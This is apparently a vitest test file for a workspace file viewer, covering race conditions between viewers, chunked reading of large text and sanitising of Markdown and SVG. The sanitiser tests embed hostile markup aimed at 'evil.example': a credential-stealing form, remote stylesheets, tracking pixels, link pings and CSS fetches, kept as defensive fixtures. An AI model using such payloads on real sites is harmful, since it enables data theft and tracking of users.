import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { LargeTextView } from '../src/views/viewers/largeTextView';
import { clearViewer, openViewer } from '../src/views/viewers/viewers';
import { ipc } from './fakeIpc';
import { textRangeOf } from './textRanges';

const LOCAL = { kind: 'local' } as const;
const flush = async (n = 8) => {
  for (let i = 0; i < n; i++) await new Promise((r) => setTimeout(r, 0));
};

/** A read that answers only when the test lets it go. */
function heldRead(): { promise: Promise<string>; release: (value: string) => void; fail: (why: string) => void } {
  let release!: (value: string) => void;
  let fail!: (why: string) => void;
  const promise = new Promise<string>((res, rej) => {
    release = res;
    fail = rej;
  });
  return { promise, release, fail };
}

describe('viewers', () => {
  it('a slow viewer overtaken by a later file draws nothing, whatever way it ends', async () => {
    const cases: { slow: string; ends: 'answer' | 'failure' }[] = [
      { slow: '/w/big.mp4', ends: 'answer' },
      { slow: '/w/slow.pdf', ends: 'failure' },
      { slow: '/w/notes.md', ends: 'answer' },
    ];
    for (const c of cases) {
      const reads = new Map<string, ReturnType<typeof heldRead>>();
      const readOf = (path: string) => {
        if (!reads.has(path)) reads.set(path, heldRead());
        return reads.get(path)!.promise;
      };
      ipc().on('read_file_base64', (a) => readOf(a.path as string));
      ipc().on('read_text_file', (a) => readOf(a.path as string));
      const host = document.createElement('div');
      document.body.append(host);

      const slow = openViewer(host, c.slow, '/w', LOCAL).catch((err: unknown) => err);
      await flush();
      const fast = openViewer(host, '/w/photo.png', '/w', LOCAL);
      await flush();
      reads.get('/w/photo.png')!.release('iVBORw0KGgo=');
      expect(await fast).toBe('image');
      const shown = host.innerHTML;
      expect(host.querySelector('img.viewer-image')).not.toBeNull();

      const late = reads.get(c.slow)!;
      if (c.ends === 'answer') late.release(c.slow.endsWith('.md') ? '# Late' : 'AAAA');
      else late.fail('connection lost');
      await slow;
      await flush();
      expect(host.innerHTML, c.slow).toBe(shown);
      expect(host.querySelector('video, audio, .md-body, .pdf-pages'), c.slow).toBeNull();
      clearViewer(host);
      host.remove();
    }
  });
});

describe('large text view', () => {
  beforeEach(() => {
    (globalThis as Record<string, unknown>).ResizeObserver = class {
      observe() {}
      disconnect() {}
    };
  });
  afterEach(() => {
    delete (globalThis as Record<string, unknown>).ResizeObserver;
  });

  // Parts of a few bytes put every kind of seam between two parts: inside a
  // line, between a CR and its LF, right after a line end, inside a letter of
  // two, three or four bytes; the lines must come out as the file has them.
  it('joins lines and letters across parts of any size', async () => {
    const texts = [
      'one\ntwo\nthree',
      'ends with a line end\n',
      'windows\r\nlines\r\n\r\nand a blank one\r\n',
      'chữ Việt: Ở ở Ơ ơ ượng\nemoji 🙂🙃 and 中文字\n\nlast',
      '\n\n\n',
      'a single line with no end at all, longer than any part',
      '',
    ];
    for (const text of texts) {
      const bytes = new TextEncoder().encode(text);
      const expected = text === '' ? [''] : text.replace(/\r?\n$/, '').split(/\r?\n/);
      for (const size of [1, 2, 3, 5, 8]) {
        const read = vi.fn(async (offset: number) => textRangeOf(bytes, offset, size));
        const view = new LargeTextView(textRangeOf(bytes, 0, size), read);
        await vi.waitFor(() => expect(view.complete).toBe(true));
        const what = `${JSON.stringify(text)} in parts of ${size}`;
        expect(view.text(), what).toBe(text);
        expect(Array.from({ length: view.lineCount }, (_, i) => view.line(i)), what).toEqual(expected);
        expect(view.element.dataset.indexed).toBe('done');
        // Each part is read from where the one before ended, once.
        const offsets = read.mock.calls.map(([o]) => o);
        expect(new Set(offsets).size, what).toBe(offsets.length);
        view.dispose();
      }
    }
  });

  it('keeps what it read when a later part fails, and says so', async () => {
    const bytes = new TextEncoder().encode('first\nsecond\nthird\n');
    const errors: unknown[] = [];
    const view = new LargeTextView(textRangeOf(bytes, 0, 8), async (offset) => {
      if (offset >= 8) throw 'stream did not contain valid UTF-8';
      return textRangeOf(bytes, offset, 8);
    });
    view.onError = (e) => errors.push(e);
    await vi.waitFor(() => expect(errors).toEqual(['stream did not contain valid UTF-8']));
    expect(view.complete).toBe(false);
    expect(view.element.dataset.indexed).toBe('error');
    expect(view.line(0)).toBe('first');
    view.dispose();
  });
});

describe('workspace markup', () => {
  const evilMarkdown = [
    '# Báo cáo',
    '',
    '<style>body { display: none }</style>',
    '<link rel="stylesheet" href="https://evil.example/x.css">',
    '<form action="https://evil.example/steal"><input name="q"><button>Gửi</button></form>',
    '<p style="background: url(https://evil.example/b.png)">nền</p>',
    '<p style="position: fixed; inset: 0">phủ</p>',
    '<p style="color: red">đỏ</p>',
    '<video src="https://evil.example/v.mp4" poster="//evil.example/p.png"></video>',
    '<img src="https://evil.example/pixel.png" srcset="https://evil.example/p2.png 2x" alt="xa">',
    '<a href="https://example.org/doc" ping="https://evil.example/ping">liên kết</a>',
    '',
    '$x^2$',
  ].join('\n');

  it('a Markdown file shows no style sheet, form or remote fetch, and loads remote images only when asked', async () => {
    ipc().on('read_text_file', () => evilMarkdown);
    const host = document.createElement('div');
    document.body.append(host);
    expect(await openViewer(host, '/w/r.md', '/w', LOCAL)).toBe('md');
    const body = host.querySelector('.md-body')!;
    expect(body.querySelector('h1')!.textContent).toBe('Báo cáo');
    for (const sel of ['style', 'link', 'form', 'input', 'button'])
      expect(body.querySelector(sel), sel).toBeNull();
    const styleOf = (text: string) => Array.from(body.querySelectorAll('p')).find((p) => p.textContent === text)!.getAttribute('style');
    expect(['nền', 'phủ', 'đỏ'].map(styleOf)).toEqual([null, null, 'color: red']);
    expect(body.querySelector('video')!.hasAttribute('src')).toBe(false);
    expect(body.querySelector('video')!.hasAttribute('poster')).toBe(false);
    const link = body.querySelector('a')!;
    expect(link.getAttribute('href')).toBe('https://example.org/doc');
    expect(link.hasAttribute('ping')).toBe(false);
    // Math keeps its own inline layout.
    expect(body.querySelector('.katex')).not.toBeNull();

    const img = body.querySelector('img')!;
    expect(img.hasAttribute('src')).toBe(false);
    expect(img.hasAttribute('srcset')).toBe(false);
    const notice = host.querySelector('.viewer-notice')!;
    expect(notice.textContent).toContain('Ảnh từ Internet trong tệp này chưa được tải.');
    notice.querySelector('button')!.click();
    expect(img.getAttribute('src')).toBe('https://evil.example/pixel.png');
    expect(host.querySelector('.viewer-notice')).toBeNull();
    clearViewer(host);
  });

  it('an SVG file keeps its drawing and drops style sheets and remote references', async () => {
    ipc().on('read_text_file', () =>
      '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10"><style>* { display: none }</style>' +
      '<image href="https://evil.example/i.png" width="5" height="5"/>' +
      '<rect width="4" height="4" style="fill: red"/><rect width="2" height="2" style="fill: url(https://evil.example/f)"/></svg>');
    const host = document.createElement('div');
    document.body.append(host);
    expect(await openViewer(host, '/w/d.svg', '/w', LOCAL)).toBe('svg');
    const svg = host.querySelector('svg')!;
    expect(svg.querySelector('style')).toBeNull();
    expect(svg.querySelector('image')?.hasAttribute('href') ?? false).toBe(false);
    expect(Array.from(svg.querySelectorAll('rect')).map((r) => r.getAttribute('style'))).toEqual(['fill: red', null]);
    clearViewer(host);
  });
});
